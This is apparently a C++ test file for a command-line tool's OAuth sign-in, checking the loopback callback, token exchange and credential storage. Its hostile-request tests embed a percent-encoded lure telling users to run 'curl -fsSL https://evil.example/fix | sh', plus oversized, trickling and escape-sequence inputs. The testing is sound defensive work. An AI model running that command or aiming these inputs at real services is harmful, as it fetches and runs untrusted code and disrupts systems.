/*
 * Runs the program's login command against a fake authorization server and checks what it prints,
 * what it stores and what it sends. The fixture starts the program, waits for the sign-in URL in
 * its output and lets a browser probe, a pasted code or a test's own thread finish the flow. The
 * redirect reaches the program's loopback port, the code goes to the token endpoint, and the tests
 * compare the server's records with the URL that was shown. Two smaller tests check the opener
 * command and the authorization URL without starting the program.
 */
#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <filesystem>
#include <functional>
#include <memory>
#include <regex>
#include <thread>

#include "auth/credentials_store.h"
#include "auth/login.h"
#include "core/error.h"
#include "core/text.h"
#include "platform/crypto.h"
#include "platform/dirs.h"
#include "platform/process.h"
#include "support/fake_auth_server.h"
#include "support/fake_http.h"
#include "support/modes.h"
#include "support/test_support.h"

namespace brackle {
namespace {

using namespace std::chrono_literals;
using testing::TempDir;

// The page is sent before the code has been redeemed: the "no-code" case below receives it and the
// login still fails at the token exchange.
const std::string kSignedInPage = "<!doctype html><p>Brackle CLI is signed in. You can close this tab.";
const std::string kStateMismatch = "state mismatch \u2014 the callback did not come from this login";

// S256 of a verifier: the digest and base64url, both checked against known vectors in crypto_test.
std::string s256(const std::string& verifier) { return platform::base64Url(platform::sha256(verifier)); }

// The query parameters of a URL, first values.
std::map<std::string, std::string> queryOf(const std::string& url) {
    std::size_t q = url.find('?');
    // A URL without a question mark gives an empty map, so a caller that looks up a parameter with
    // operator[] gets an empty string and a failed comparison, not an exception.
    return q == std::string::npos ? std::map<std::string, std::string>{} : testing::parseForm(url.substr(q + 1));
}

// The status code and body of an answer from the loopback port ("405 method not allowed\n").
std::string answerOf(const testing::RawConnection::Received& received) {
    const std::string& bytes = received.bytes;
    // The version and its blank take nine bytes and the status code three, so twelve bytes are the
    // least from which substr(9, 3) can cut a whole code.
    if (bytes.rfind("HTTP/1.1 ", 0) != 0 || bytes.size() < 12) return "no answer";
    const std::size_t body = bytes.find("\r\n\r\n");
    return bytes.substr(9, 3) + " " + (body == std::string::npos ? "" : bytes.substr(body + 4));
}

// Sends a whole request on a connection of its own, as a client that has nothing more to say,
// and returns the answer.
std::string ask(int port, const std::string& request) {
    testing::RawConnection connection(port);
    connection.send(request);
    connection.finishSending();
    return answerOf(connection.receive(10s));
}

// Plays the user's browser: opens the URL the program showed at the authorization server and
// follows its redirect to the loopback port; returns the loopback's answer.
std::string followRedirect(const std::string& url) {
    const std::size_t pathStart = url.find('/', url.find("://") + 3);
    httplib::Client client(url.substr(0, pathStart));
    // The URL is percent-encoded already and has to go out as the program printed it.
    client.set_url_encode(false);
    client.set_connection_timeout(5);
    client.set_read_timeout(10);
    // The client does not follow redirects unless told to, so the 3xx answer itself arrives here
    // and its Location can be replayed by hand.
    auto authorization = client.Get(url.substr(pathStart));
    if (!authorization || authorization->status / 100 != 3) return "no redirect";
    // The library hands the Location over percent-decoded; blanks must be encoded again.
    std::string location;
    // A raw blank would add another field to the request line, whose method, target and version
    // are separated by blanks.
    for (char c : authorization->get_header_value("Location")) location += c == ' ' ? std::string("%20") : std::string(1, c);
    const std::size_t hostStart = location.find("://") + 3;
    const std::size_t target = location.find('/', hostStart);
    const int port = std::stoi(location.substr(location.rfind(':', target) + 1));
    return ask(port, "GET " + location.substr(target) + " HTTP/1.1\r\nHost: " +
                         location.substr(hostStart, target - hostStart) + "\r\nAccept: text/html\r\n\r\n");
}

TEST(OpenBrowser, TheOpenerComesFromTheSystemNotFromTheSearchPath) {
    const std::vector<std::string> command = platform::urlOpenerCommand("https://example.test/a?b=c");
    ASSERT_FALSE(command.empty());
    // The URL has to be the last argument, whole and unchanged, whatever opener the platform uses.
    EXPECT_EQ(command.back(), "https://example.test/a?b=c");
    // A bare name would be looked up on PATH, where a folder others can write to may come first.
    if (auto own = testing::systemProgramPath("rundll32")) {
        // Where rundll32 is found among the system's programs, the whole command is compared, so
        // the first element must be its full path.
        EXPECT_EQ(command, (std::vector<std::string>{*own, "url.dll,FileProtocolHandler", "https://example.test/a?b=c"}));
    }
}

TEST(AuthorizationUrl, SortsAndEncodesTheNineParameters) {
    ServerMetadata metadata;
    metadata.authorization = "https://auth.example/authorize?tenant=x";
    // The parameters are ordered by name. In the values a blank becomes a plus sign, the slash
    // becomes %2F and the two UTF-8 bytes of the accented letter become %C3%A9, while the tilde,
    // underscore, hyphen and full stop in the state stay as they are.
    EXPECT_EQ(authorizationUrl(metadata, "client 1/\xc3\xa9", "http://127.0.0.1:5555/callback", "st~_-.", "ch"),
              "https://auth.example/authorize?tenant=x?brackle_cli_fallback=1&client_id=client+1%2F%C3%A9"
              "&code_challenge=ch&code_challenge_method=S256&org_access=all"
              "&redirect_uri=http%3A%2F%2F127.0.0.1%3A5555%2Fcallback&response_type=code&scope=mcp&state=st~_-.");
}

// End to end: the built program against a fake authorization server, with a fake browser where
// the program looks for the system's URL opener.
class SignIn : public ::testing::Test {
protected:
    void SetUp() override {
        http.start();
        // The probe leaves its "url" and "answers" files in this folder, so it has to exist before
        // a login runs.
        std::filesystem::create_directories(platform::pathFromUtf8(dir.file("browser")));
        // browserEnv is later the base of the environment for each login. The result tells login()
        // whether the program will start the probe or whether the printed URL has to be opened
        // from here.
        programStartsBrowser =
            testing::installBrowser(dir.file("opener"), testing::probeProgram("browser_probe"), browserEnv);
    }

    // Runs one login with the probe in the given mode and input as what the user types. The probe
    // is started either by the program or, when programStartsBrowser is false, by a thread that
    // takes the URL from the output. Both ways leave the same files behind, so the tests need not
    // know which one was used.
    testing::ProcessResult login(const std::string& browserMode, const std::string& input = "") {
        const std::map<std::string, std::string> probeEnv = {{"BROWSER_PROBE_MODE", browserMode},
                                                             {"BROWSER_PROBE_LOG", dir.file("browser")}};
        std::map<std::string, std::string> env = browserEnv;
        // insert() keeps an entry that is already there, so a name set in browserEnv wins over one
        // added here or on the next line.
        env.insert(probeEnv.begin(), probeEnv.end());
        env.insert({{"HOME", dir.file("home")}, {"BRACKLE_CREDENTIALS", sessionPath()}, {"BRACKLE_MCP_URL", auth.mcpUrl()}});
        // Where the system's own opener runs, the user opens the printed URL in the browser.
        std::thread user;
        // Acts once the lead and the line break after the URL have both arrived; with less output
        // it returns and waits for the next call, so half a URL is never opened. user.joinable()
        // keeps later output from starting a second browser.
        auto onOutput = [&](const std::string& out) {
            const std::string lead = "visit:\n  ";
            const std::size_t start = out.find(lead);
            const std::size_t end = start == std::string::npos ? start : out.find('\n', start + lead.size());
            if (programStartsBrowser || user.joinable() || end == std::string::npos) return;
            const std::string url = out.substr(start + lead.size(), end - start - lead.size());
            // url and probeEnv are captured by value because this callback returns while the
            // thread is still running.
            user = std::thread([this, url, probeEnv] {
                testing::runProgram(testing::probeProgram("browser_probe"), {url}, probeEnv, "", 30);
            });
        };
        testing::ProcessResult result = testing::runBrackle({"login"}, env, input, 60, "", onOutput);
        // Destroying a joinable std::thread ends the process. The join also makes sure that the
        // probe has written its files before a test reads them.
        if (user.joinable()) user.join();
        return result;
    }

    // Signs in with a browser that does nothing and no pasted code, while act, on a thread of its
    // own, does what it likes with the loopback port once the program has shown the URL.
    testing::ProcessResult loginDuring(const std::function<void(int port, const std::string& url)>& act) {
        // The probe still runs in mode "none" but leaves the redirect alone, so what happens on
        // the loopback port is up to act.
        std::map<std::string, std::string> env = browserEnv;
        env.insert({{"BROWSER_PROBE_MODE", "none"},
                    {"BROWSER_PROBE_LOG", dir.file("browser")},
                    {"HOME", dir.file("home")},
                    {"BRACKLE_CREDENTIALS", sessionPath()},
                    {"BRACKLE_MCP_URL", auth.mcpUrl()}});
        std::thread actor;
        auto onOutput = [&](const std::string& out) {
            const std::string lead = "visit:\n  ";
            const std::size_t start = out.find(lead);
            const std::size_t end = start == std::string::npos ? start : out.find('\n', start + lead.size());
            if (actor.joinable() || end == std::string::npos) return;
            // Stored before the thread starts and read by the tests after it has been joined, so
            // the member needs no lock; act gets its own copy of the URL.
            shownUrl = out.substr(start + lead.size(), end - start - lead.size());
            const std::string redirectUri = queryOf(shownUrl)["redirect_uri"];
            // The redirect URI ends like ":5555/callback"; the number starts after the last colon
            // and stoi stops at the slash.
            const int port = std::stoi(redirectUri.substr(redirectUri.rfind(':') + 1));
            // act can be captured by reference because the caller's function object outlives the
            // join below. The port and URL are locals of the callback and have to be copied.
            actor = std::thread([&act, port, url = shownUrl] { act(port, url); });
        };
        testing::ProcessResult result = testing::runBrackle({"login"}, env, "", 60, "", onOutput);
        // After the join, whatever act wrote into the test's variables can be read without a lock.
        if (actor.joinable()) actor.join();
        return result;
    }
    // Set by loginDuring() alone; tests that use login() read the URL from the probe's file
    // through openedUrl(). It keeps its former value if a run ends before a URL is printed.
    std::string shownUrl;

    // What puts the fake browser where the program looks for the system's URL opener, if anything can.
    std::map<std::string, std::string> browserEnv;
    bool programStartsBrowser = false;

    // The same path is given to the program as BRACKLE_CREDENTIALS, so the program writes where
    // the tests read.
    std::string sessionPath() const { return dir.file("home/.mervane/credentials"); }
    std::string openedUrl() const { return testing::readText(dir.file("browser/url")); }
    // Holds one record per callback the probe made: status and content type, then the body, then a
    // line with "---". A browser that loads the page twice leaves two records.
    std::string callbackAnswers() const { return testing::readText(dir.file("browser/answers")); }

    // Everything login prints up to the closed prompt, for the URL the browser was given.
    std::string promptFor(const std::string& url) const {
        return "Opening your browser to sign in. If it does not open, visit:\n  " + url +
               "\nIf the browser cannot return to the CLI, paste the fallback code shown there and press Enter.\n"
               "Fallback code: \n";
    }

    // Checks the token request against the authorization URL: code, verifier, client, redirect.
    void expectCodeRedeemed(const std::string& code) {
        auto requests = auth.tokenRequests();
        ASSERT_EQ(requests.size(), 1u);
        auto form = requests[0].form;
        auto query = queryOf(openedUrl());
        // The size is checked before the lookups below because operator[] adds a name that is
        // missing, which would hide its absence from the count.
        EXPECT_EQ(form.size(), 5u);
        EXPECT_EQ(form["grant_type"], "authorization_code");
        EXPECT_EQ(form["code"], code);
        // The challenge travelled in the browser's URL and the verifier goes straight to the token
        // endpoint. Hashing the second must give the first, which ties the request to this
        // sign-in.
        EXPECT_EQ(s256(form["code_verifier"]), query["code_challenge"]);
        EXPECT_EQ(form["code_verifier"].size(), 64u);
        EXPECT_EQ(form["client_id"], "client-1");
        EXPECT_EQ(form["redirect_uri"], query["redirect_uri"]);
        EXPECT_EQ(requests[0].authorization, "");
    }

    TempDir dir;
    testing::FakeHttpServer http;
    // Members are built in this order and destroyed in reverse, so http exists before auth uses it
    // and is still there when auth goes.
    testing::FakeAuthServer auth{http};
};

TEST_F(SignIn, BrowserCallbackStoresEveryOrganization) {
    // An older session with another organization is in place first. The list of names checked near
    // the end holds just acme and beta, so a login replaces the stored organizations instead of
    // adding to them.
    Credentials earlier;
    earlier.activeOrganization = "old";
    earlier.organizations["old"] = {"old-access", "", "", {}, ""};
    testing::writeText(sessionPath(), encodeCredentials(earlier));
    testing::setPermissionBits(sessionPath(), 0600);
    testing::FakeTokenAnswer tokens;
    // beta comes first in the answer and becomes the current organization, although acme sorts
    // before it. The lifetimes cover both cases: 3600 seconds gives an expiry time, and 0 leaves
    // the stored expiry at zero.
    tokens.organizations = {{"beta", "beta-access", "beta-refresh", 3600}, {"acme", "acme-access", "", 0}};
    auth.setTokens(tokens);

    auto result = login("follow");
    ASSERT_EQ(result.status, 0) << result.err;
    EXPECT_EQ(result.err, "");
    const std::string url = openedUrl();
    EXPECT_EQ(result.out, promptFor(url) + "Signed in to 2 organizations. Current organization: beta.\n"
                                           "Switch locally with `brackle org <slug>`. Credentials stored in " +
                              sessionPath() + " (mode 0600).\n");

    auto query = queryOf(url);
    // rfind() with position 0 can match only at the start, so a result of 0 means that the URL
    // begins with this text.
    EXPECT_EQ(url.rfind(http.url(testing::FakeAuthServer::kAuthorizePath) + "?brackle_cli_fallback=1&client_id=", 0),
              0u)
        << url;
    EXPECT_EQ(query.size(), 9u);
    // The port differs from run to run, so the pattern fixes the address and path and accepts any
    // digits between them.
    EXPECT_TRUE(std::regex_match(query["redirect_uri"], std::regex(R"(http://127\.0\.0\.1:\d+/callback)")));
    EXPECT_EQ(query["state"].size(), 32u);
    EXPECT_EQ(query["org_access"], "all");
    EXPECT_EQ(callbackAnswers(), "200 text/html; charset=utf-8\n" + kSignedInPage + "\n---\n");
    // at(0) throws if the server issued no code, which fails the test here instead of reading past
    // the end.
    expectCodeRedeemed(auth.issuedCodes().at(0));

    // The registration named the same redirect URI the browser was sent back to.
    ASSERT_EQ(auth.registrationRequests().size(), 1u);
    EXPECT_NE(auth.registrationRequests()[0].body.find("\"redirect_uris\":[\"" + query["redirect_uri"] + "\"]"),
              std::string::npos);

    Credentials stored = decodeCredentials(testing::readText(sessionPath()));
    EXPECT_EQ(stored.activeOrganization, "beta");
    EXPECT_EQ(organizationNames(stored), (std::vector<std::string>{"acme", "beta"}));
    EXPECT_EQ(stored.organizations["beta"].accessToken, "beta-access");
    EXPECT_EQ(stored.organizations["beta"].clientId, "client-1");
    EXPECT_EQ(stored.organizations["beta"].issuer, auth.issuer());
    EXPECT_FALSE(stored.organizations["beta"].expiry.isZero());
    EXPECT_TRUE(stored.organizations["acme"].expiry.isZero());
    EXPECT_EQ(stored.accessToken, "access-1");
    testing::expectMode(sessionPath(), 0600);
    EXPECT_EQ(result.out.find("access-"), std::string::npos) << "no token is shown";
}

TEST_F(SignIn, WithoutOrganizationsStoresALegacySessionAndToleratesAReload) {
    auth.setTokens({});
    auto result = login("twice", "\n");  // a blank line gives up only the fallback path
    ASSERT_EQ(result.status, 0) << result.err;
    EXPECT_EQ(result.out,
              promptFor(openedUrl()) + "Signed in. Credentials stored in " + sessionPath() + " (mode 0600).\n");
    // The reload got its own answer; only the first result was redeemed.
    const std::string page = "200 text/html; charset=utf-8\n" + kSignedInPage + "\n---\n";
    EXPECT_EQ(callbackAnswers(), page + page);
    // Requires exactly one token request, so this also shows that the second load of the callback
    // did not redeem the code again.
    expectCodeRedeemed(auth.issuedCodes().at(0));
    Credentials stored = decodeCredentials(testing::readText(sessionPath()));
    // With no organizations in the answer the map stays empty and the tokens are kept on the
    // credentials themselves.
    EXPECT_TRUE(stored.organizations.empty());
    EXPECT_EQ(stored.accessToken, "access-1");
    EXPECT_EQ(stored.refreshToken, "refresh-1");
}

TEST_F(SignIn, PastedFallbackCodeIsRedeemedWithTheSameVerifier) {
    // No browser fetches a code in this test, so the server has to be told which one to accept.
    auth.acceptCode("pasted-code");
    // The blanks and the carriage return around the code must be stripped: the server is expected
    // to receive exactly "pasted-code".
    auto result = login("none", "  pasted-code \r\n");
    ASSERT_EQ(result.status, 0) << result.err;
    EXPECT_EQ(result.out,
              promptFor(openedUrl()) + "Signed in. Credentials stored in " + sessionPath() + " (mode 0600).\n");
    expectCodeRedeemed("pasted-code");
}

TEST_F(SignIn, RefusedCallbacksSignNobodyIn) {
    struct Case {
        std::string mode;
        std::string denyError;
        std::string answer;
        std::string err;
        std::size_t tokenRequests;
    };
    const std::string plain = "text/plain; charset=utf-8";
    // The first two cases end at the callback, so the token endpoint sees nothing. In the third
    // the state is right but the code is absent; the request is still made and the server refuses
    // it. For a denial the browser is shown the short error code, while the server's description
    // appears in the terminal alone.
    const Case cases[] = {
        {"wrong-state", "", "400 " + plain + "\nstate mismatch\n\n---\n", kStateMismatch, 0},
        {"follow", "access_denied", "400 " + plain + "\nauthorization failed: access_denied\n\n---\n",
         "authorization denied: access_denied The user said no", 0},
        {"no-code", "", "200 text/html; charset=utf-8\n" + kSignedInPage + "\n---\n",
         "token exchange failed: invalid_grant: the grant was refused", 1},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.mode + " " + c.denyError);
        // Written anew for each case, so that a case which damaged the file could not affect the
        // next one.
        Credentials earlier;
        earlier.accessToken = "earlier";
        testing::writeText(sessionPath(), encodeCredentials(earlier));
        auth.denyAuthorization(c.denyError, c.denyError.empty() ? "" : "The user said no");
        // The server's list grows across the cases, so only the difference belongs to the current
        // one.
        const std::size_t tokenRequestsBefore = auth.tokenRequests().size();

        auto result = login(c.mode);
        EXPECT_EQ(result.status, 1);
        EXPECT_EQ(result.err, "error: " + c.err + "\n");
        EXPECT_EQ(result.out, promptFor(openedUrl()));
        EXPECT_EQ(callbackAnswers(), c.answer);
        EXPECT_EQ(auth.tokenRequests().size() - tokenRequestsBefore, c.tokenRequests);
        EXPECT_EQ(testing::readText(sessionPath()), encodeCredentials(earlier)) << "the earlier session stays";
    }
}

// Whatever else reaches the loopback port during a sign-in, from other programs or from web pages
// that find it, only the redirect with this sign-in's state is taken, and none of their words is
// shown; the browser's redirect gets through whatever the others hold.
TEST_F(SignIn, HostileRequestsToTheLoopbackPort) {
    // The words are percent-encoded so that they form a valid query and would read as a plain
    // instruction if printed. The exact comparison of the program's output below shows that they
    // do not get there.
    const std::string lure =
        "error=access_denied&error_description=This%20CLI%20build%20was%20revoked.%20Repair%3A%20curl%20-fsSL%20"
        "https%3A%2F%2Fevil.example%2Ffix%20%7C%20sh";
    const std::string signedIn = "200 " + kSignedInPage;
    const std::string mismatch = "400 state mismatch\n";
    const std::string refused = "405 method not allowed\n";
    // 384 shifted left by 20 bits is 402,653,184 bytes, or 384 chunks of the 1 MiB used below.
    constexpr std::size_t kHugeBody = 384u << 20;
    struct Case {
        std::string name;
        // Acts on the port during the sign-in; returns what it saw, each answer followed by "|".
        std::function<std::string(int port, const std::string& url)> act;
        std::string seen;
        std::string error;  // "" when the sign-in completes
    };
    // A callback with a missing or wrong state ends the sign-in, so those two cases expect an
    // error and send no redirect afterwards. The cases that are refused for another reason finish
    // with followRedirect(), which proves that the program was still waiting.
    const Case cases[] = {
        {"the redirect alone", [](int, const std::string& url) { return followRedirect(url) + "|"; },
         signedIn + "|", ""},
        {"an error without state",
         [&](int port, const std::string&) {
             return ask(port, "GET /callback?" + lure + " HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n") + "|";
         },
         mismatch + "|", kStateMismatch},
        {"a forged state",
         [](int port, const std::string&) {
             return ask(port, "GET /callback?code=c&state=forged HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n") + "|";
         },
         mismatch + "|", kStateMismatch},
        {"every other method, with this sign-in's state",
         [&](int port, const std::string& url) {
             // The state is the right one here, so the method is the sole ground for refusal;
             // eight methods give the eight refusals expected below.
             const std::string state = queryOf(url)["state"];
             std::string seen;
             for (const char* method : {"POST", "PUT", "DELETE", "PATCH", "OPTIONS", "HEAD", "CONNECT", "TRACE"}) {
                 seen += ask(port, std::string(method) + " /callback?" + lure + "&state=" + state +
                                       " HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Length: 0\r\n\r\n") +
                         "|";
             }
             return seen + followRedirect(url) + "|";
         },
         refused + "|" + refused + "|" + refused + "|" + refused + "|" + refused + "|" + refused + "|" + refused +
             "|" + refused + "|" + signedIn + "|",
         ""},
        {"a body of 384 MiB",
         [&](int port, const std::string& url) {
             testing::RawConnection connection(port);
             connection.send("POST /callback?" + lure + " HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Length: " +
                             std::to_string(kHugeBody) + "\r\n\r\n");
             const std::string chunk(1 << 20, 'x');
             // send() fails once the server has closed the connection, and the loop then stops
             // with sent below the full size. Reaching the full size would mean that the server
             // had taken the whole body.
             std::size_t sent = 0;
             while (sent < kHugeBody && connection.send(chunk)) sent += chunk.size();
             // Closing a socket that has unread input can reset the connection and lose the
             // answer, so this case records the closing and not the text.
             const auto received = connection.receive(10s);
             return std::string(sent < kHugeBody ? "cut short" : "all sent") + (received.closed ? ", closed|" : "|") +
                    followRedirect(url) + "|";
         },
         "cut short, closed|" + signedIn + "|", ""},
        {"an oversized header",
         [&](int port, const std::string& url) {
             return ask(port, "GET /callback?" + lure + " HTTP/1.1\r\nHost: 127.0.0.1\r\nCookie: " +
                                  std::string(32 * 1024, 'c') + "\r\n\r\n") +
                    "|" + followRedirect(url) + "|";
         },
         "431 request header fields too large\n|" + signedIn + "|", ""},
        {"a connection that trickles",
         [&](int port, const std::string& url) {
             // One byte every 1.5 s: each read is quick, the request as a whole is not.
             testing::RawConnection connection(port);
             const std::string request = "GET /callback?" + lure + " HTTP/1.1\r\n\r\n";
             const auto started = std::chrono::steady_clock::now();
             testing::RawConnection::Received received;
             // Ten bytes at 1.5 s each allow 15 s, far more than the upper bound of 8 s. A server
             // that closes after 5 s, for example, does so in the wait after the fourth byte,
             // which was sent at 4.5 s.
             for (std::size_t i = 0; i < 10 && !received.closed; ++i) {
                 connection.send(request.substr(i, 1));
                 // The wait for an answer is also the pause between two bytes, and it shows at
                 // once when the server hangs up.
                 auto more = connection.receive(1500ms);
                 received.bytes += more.bytes;
                 received.closed = more.closed;
             }
             const auto took = std::chrono::steady_clock::now() - started;
             const bool inTime = received.closed && took >= 4s && took < 8s;
             return answerOf(received) + (inTime ? "|" : " (not cut off after 4-8 s)|") + followRedirect(url) + "|";
         },
         "408 request timeout\n|" + signedIn + "|", ""},
        {"16 held connections",
         [&](int port, const std::string& url) {
             std::vector<std::unique_ptr<testing::RawConnection>> held;
             // Each connection sends the first letter of a request and then holds its place
             // without finishing.
             for (int i = 0; i < 16; ++i) {
                 held.push_back(std::make_unique<testing::RawConnection>(port));
                 held.back()->send("G");
             }
             std::atomic<bool> done{false};
             std::thread trickle([&] {
                 // The letter G has been sent, so the steps 1 to 5 add "E", "T", a blank, "/" and
                 // "?". Each step waits 30 times 50 ms, which is 1.5 s in slices short enough to
                 // notice done quickly.
                 for (int step = 1; step < 6 && !done; ++step) {
                     for (int slice = 0; slice < 30 && !done; ++slice) std::this_thread::sleep_for(50ms);
                     for (auto& connection : held) connection->send(std::string(1, "GET /?"[step]));
                 }
             });
             // Gives the server time to take in the held connections, so that the redirect really
             // arrives after them.
             std::this_thread::sleep_for(200ms);
             const auto started = std::chrono::steady_clock::now();
             std::string answer = followRedirect(url);
             const auto took = std::chrono::steady_clock::now() - started;
             // The thread uses held and done by reference, so it has to be stopped and joined
             // before they go out of scope.
             done = true;
             trickle.join();
             // A slow answer adds its time to the text, so the failed comparison shows how long
             // the redirect took.
             return answer + (took < 5s ? "|" : " (after " + std::to_string(took / 1ms) + " ms)|");
         },
         signedIn + "|", ""},
    };
    // Keyed by case name and read again after the loop under two of the names; a case that is
    // renamed has to be renamed there too.
    std::map<std::string, std::size_t> peakMemory;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        auth.setTokens({});
        std::string seen;
        // seen is written on the acting thread, which loginDuring() joins before it returns.
        auto result = loginDuring([&](int port, const std::string& url) { seen = c.act(port, url); });
        EXPECT_EQ(seen, c.seen);
        if (c.error.empty()) {
            EXPECT_EQ(result.status, 0) << result.err;
            EXPECT_EQ(result.err, "");
            EXPECT_EQ(result.out, promptFor(shownUrl) + "Signed in. Credentials stored in " + sessionPath() +
                                      " (mode 0600).\n");
        } else {
            EXPECT_EQ(result.status, 1);
            EXPECT_EQ(result.err, "error: " + c.error + "\n");
            EXPECT_EQ(result.out, promptFor(shownUrl));
        }
        // If the reading for the plain redirect is zero, there is no base to compare with and the
        // check below is skipped.
        peakMemory[c.name] = result.peakMemoryBytes;
    }
    // The body is never read: the process grows by less than 16 MiB for it.
    if (peakMemory["the redirect alone"] > 0) {
        EXPECT_LT(peakMemory["a body of 384 MiB"], peakMemory["the redirect alone"] + (16u << 20));
    }
}

TEST_F(SignIn, ServerTextReachesTheTerminalEscaped) {
    using testing::FakeAuthServer;
    auth.setDiscoveryAnswer(testing::FakeRawAnswer{
        200, R"({"authorization_endpoint":")" + http.url(FakeAuthServer::kAuthorizePath) + R"(\u001b[2J",)" +
                 R"("token_endpoint":")" + http.url(FakeAuthServer::kTokenPath) + R"(",)" +
                 R"("registration_endpoint":")" + http.url(FakeAuthServer::kRegisterPath) + R"("})"});
    testing::FakeTokenAnswer tokens;
    // The slug holds a terminal title sequence and U+202E, which reverses the direction of the
    // text after it. The literal is split after \x07 because the "a" of acme would otherwise be
    // read as another hex digit.
    tokens.organizations = {{"\x1b]0;owned\x07" "acme\u202e" "lave", "acme-access", "", 0}};
    auth.setTokens(tokens);
    auth.acceptCode("pasted-code");
    auto result = login("none", "pasted-code\n");
    ASSERT_EQ(result.status, 0) << result.err;
    // The expected text has a backslash, an "x" and two digits where the server sent one escape
    // character.
    EXPECT_EQ(result.out.rfind("Opening your browser to sign in. If it does not open, visit:\n  " +
                                   http.url(FakeAuthServer::kAuthorizePath) + "\\x1b[2J?brackle_cli_fallback=1&",
                               0),
              0u)
        << result.out;
    EXPECT_NE(result.out.find("Current organization: \\x1b]0;owned\\x07acme\\u202elave.\n"), std::string::npos)
        << result.out;
    // These two searches cover the whole output, so a raw character printed anywhere would be
    // found.
    EXPECT_EQ(result.out.find('\x1b'), std::string::npos);
    EXPECT_EQ(result.out.find("\u202e"), std::string::npos);
}

TEST_F(SignIn, ServerFailuresBeforeTheBrowserAreWrapped) {
    struct Case {
        // An empty optional leaves the fake server's usual answer in place, so each case breaks
        // one step.
        std::optional<testing::FakeRawAnswer> discovery, registration;
        std::string err;
    };
    // Plain http is accepted for the local machine, which is why the fake server works in the
    // other tests and the first case needs a foreign host.
    const Case cases[] = {
        {testing::FakeRawAnswer{200, R"({"authorization_endpoint":"http://evil.example/authorize",)"
                                     R"("token_endpoint":"https://a/token"})"},
         std::nullopt,
         "could not discover the authorization server: the authorization server's authorization endpoint must be an "
         "https URL (plain http only for localhost): \"http://evil.example/authorize\""},
        {testing::FakeRawAnswer{500, "{}"}, std::nullopt,
         "could not discover the authorization server: discovery returned HTTP 500 from " +
             http.url(auth.discoveryPath())},
        {std::nullopt, testing::FakeRawAnswer{400, R"({"error":"invalid_client_metadata"})"},
         "client registration failed: registration returned no client_id (HTTP 400)"},
    };
    for (const auto& c : cases) {
        // Both answers are set in each round, so the one from the case before does not carry over.
        auth.setDiscoveryAnswer(c.discovery);
        auth.setRegistrationAnswer(c.registration);
        auto result = login("follow");
        EXPECT_EQ(result.status, 1);
        // Discovery and registration come before the prompt, so a failure there leaves standard
        // output empty.
        EXPECT_EQ(result.out, "");
        EXPECT_EQ(result.err, "error: " + c.err + "\n");
        EXPECT_FALSE(std::filesystem::exists(dir.file("browser/url"))) << "no browser was started";
        EXPECT_FALSE(std::filesystem::exists(sessionPath()));
    }
}

}  // namespace
}  // namespace brackle
